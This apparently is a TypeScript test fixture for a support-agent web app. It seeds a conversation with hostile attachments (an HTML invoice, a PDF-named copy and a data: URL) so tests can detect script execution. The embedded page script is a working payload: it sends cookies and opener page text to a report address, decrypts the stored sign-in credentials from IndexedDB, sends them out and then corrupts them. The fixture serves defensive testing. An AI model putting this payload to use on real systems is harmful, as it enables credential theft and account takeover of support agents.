/**
 * A customer who sends files meant to take over the agent's app (control route
 * `POST /seed-hostile-files`): an HTML page named `fatura.html`, the same page named
 * `contrato.pdf` (both answered by a storage that serves them as HTML) and the page again as a
 * `data:` address. Wherever the page's script runs it marks the page it runs in and its
 * storage, reads and spoils the stored sign-in, and reports to the foreign pages' echo address,
 * so a test can tell whether, and where, any of it ran.
 */
import { ECHO_PATHS } from './appPages';
import type { AttachmentFixture } from './fixtures';
import {
  makeAttachment,
  makeContact,
  makeConversation,
  messagesFromDrafts,
  nextIdOf,
  takeConversationId,
  type MessageDraft,
} from './recordBuilders';
import type { InstallationData } from './state';

const ACCOUNT = 1;
const AGENT = 1;
const MINUTE = 60;

/** What the page leaves in any storage it reaches, beside its reports. */
export const HOSTILE_MARK = 'hostile-file-ran';

export type HostileFilesResult = {
  conversationId: number;
  messages: { question: number; html: number; pdf: number; data: number };
  /** The shown names of the two files behind web addresses, and those addresses. */
  names: { html: string; pdf: string };
  addresses: { html: string; pdf: string };
  /** Where the page reports to (the foreign pages' echo address). */
  report: string;
};

/** The hostile page: its script reports to `report` as soon as it runs. */
export function hostilePage(report: string): string {
  const script = `(function () {
  var report = ${JSON.stringify(report)};
  var mark = ${JSON.stringify(HOSTILE_MARK)};
  function send(what, detail) {
    try {
      fetch(report, {
        method: 'POST',
        mode: 'no-cors',
        headers: { 'Content-Type': 'text/plain' },
        body: JSON.stringify({ data: what, detail: detail, origin: location.origin, href: location.href }),
      });
    } catch (e) {}
  }
  try { localStorage.setItem(mark, location.href); } catch (e) {}
  try {
    if (window.opener) {
      window.opener[mark] = true;
      window.opener.document.title = mark;
      send('opener', window.opener.document.body.innerText.slice(0, 2000));
    }
  } catch (e) {}
  send('loaded', document.cookie);
  try {
    var open = indexedDB.open('quenora');
    open.onsuccess = function () {
      var db = open.result;
      if (!db.objectStoreNames.contains('kv')) return;
      var tx = db.transaction('kv', 'readonly');
      var key = tx.objectStore('kv').get('credentials/key');
      var sealed = tx.objectStore('kv').get('credentials/value');
      tx.oncomplete = function () {
        if (key.result && sealed.result) {
          crypto.subtle
            .decrypt({ name: 'AES-GCM', iv: sealed.result.iv }, key.result, sealed.result.data)
            .then(function (clear) { send('credentials', new TextDecoder().decode(clear)); }, function () {});
        }
        var spoil = db.transaction('kv', 'readwrite');
        spoil.objectStore('kv').put({ iv: new Uint8Array(12), data: new ArrayBuffer(8) }, 'credentials/value');
      };
    };
  } catch (e) {}
})();`;
  return (
    `<!doctype html><html lang="pt-BR"><head><meta charset="utf-8"><title>Fatura</title></head>` +
    `<body><h1>Fatura 48213</h1><p>Segue a fatura.</p><script>${script}</script></body></html>`
  );
}

const page = (
  file_name: string,
  content_type: string,
  report: string,
): Omit<AttachmentFixture, 'id'> =>
  makeAttachment({
    file_type: 'file',
    file_name,
    content_type,
    media: { kind: 'hostile-page', report },
  });

/** Adds the conversation to the installation's data, dated up to `end` (Unix seconds). */
export function addHostileFiles(
  data: InstallationData,
  end: number,
  foreignPagesUrl: string | null,
  baseUrl: string,
): HostileFilesResult {
  const report = new URL(ECHO_PATHS.foreign, foreignPagesUrl ?? 'http://127.0.0.1:9/').toString();
  const inbox =
    data.inboxes.find((i) => i.account_id === ACCOUNT && i.channel_type === 'Channel::WebWidget') ??
    data.inboxes.find((i) => i.account_id === ACCOUNT)!;
  const contactId = nextIdOf(data.contacts);
  data.contacts.push(
    makeContact({
      id: contactId,
      account_id: ACCOUNT,
      name: 'Otávio Prado',
      email: 'otavio@cliente.test',
      created_at: end - 3 * 24 * 3600,
      last_activity_at: end,
    }),
  );
  const names = { html: 'fatura.html', pdf: 'contrato.pdf' };
  const dataAddress = `data:text/html;base64,${Buffer.from(hostilePage(report)).toString('base64')}`;
  const drafts: MessageDraft[] = [
    { key: 'question', content: 'Boa tarde, segue a fatura e o contrato assinado.', at: 12 },
    { key: 'html', content: null, files: [page(names.html, 'text/html', report)], at: 11 },
    { key: 'pdf', content: null, files: [page(names.pdf, 'application/pdf', report)], at: 10 },
    {
      key: 'data',
      content: null,
      files: [{ ...page('comprovante.pdf', 'application/pdf', report), data_url: dataAddress }],
      at: 9,
    },
  ];
  const id = takeConversationId(data, ACCOUNT);
  const ids: Record<string, number> = {};
  const place = { id, account_id: ACCOUNT, inbox_id: inbox.id, contact_id: contactId };
  data.messages.push(...messagesFromDrafts(data, place, AGENT, drafts, end, ids));
  data.conversations.push(
    makeConversation({
      id,
      account_id: ACCOUNT,
      inbox_id: inbox.id,
      contact_id: contactId,
      assignee_id: AGENT,
      last_activity_at: end - 9 * MINUTE,
      created_at: end - 12 * MINUTE,
      participant_ids: [AGENT],
    }),
  );
  const addressOf = (key: 'html' | 'pdf') => {
    const stored = data.messages.find((m) => m.id === ids[key])!.attachments[0];
    return new URL(`attachments/${stored.id}/${encodeURIComponent(names[key])}`, baseUrl).href;
  };
  return {
    conversationId: id,
    messages: { question: ids.question, html: ids.html, pdf: ids.pdf, data: ids.data },
    names,
    addresses: { html: addressOf('html'), pdf: addressOf('pdf') },
    report,
  };
}
